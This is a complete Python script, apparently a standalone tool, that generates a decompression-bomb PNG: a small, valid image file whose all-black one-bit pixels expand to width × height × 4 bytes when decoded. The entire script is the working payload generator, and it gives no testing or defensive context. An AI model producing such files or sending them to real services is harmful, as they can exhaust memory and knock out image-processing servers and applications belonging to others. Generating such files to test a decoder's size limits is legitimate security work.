#!/usr/bin/env python3
"""Writes a valid PNG of WIDTH x HEIGHT one-bit pixels, all black: a file of a few hundred
kilobytes whose pixels would take WIDTH x HEIGHT x 4 bytes once decoded.
Usage: pixel_bomb.py PATH WIDTH HEIGHT"""
import struct
import sys
import zlib


def chunk(kind, data):
    return (struct.pack(">I", len(data)) + kind + data +
            struct.pack(">I", zlib.crc32(kind + data) & 0xFFFFFFFF))


def main():
    path, width, height = sys.argv[1], int(sys.argv[2]), int(sys.argv[3])
    row = b"\0" * (1 + (width + 7) // 8)  # filter byte "none", then the row's bits
    packer = zlib.compressobj(9)
    pixels = bytearray()
    rows_at_once = 1024
    for first in range(0, height, rows_at_once):
        pixels += packer.compress(row * min(rows_at_once, height - first))
    pixels += packer.flush()
    with open(path, "wb") as out:
        out.write(b"\x89PNG\r\n\x1a\n")
        out.write(chunk(b"IHDR", struct.pack(">IIBBBBB", width, height, 1, 0, 0, 0, 0)))
        out.write(chunk(b"IDAT", bytes(pixels)))
        out.write(chunk(b"IEND", b""))


main()
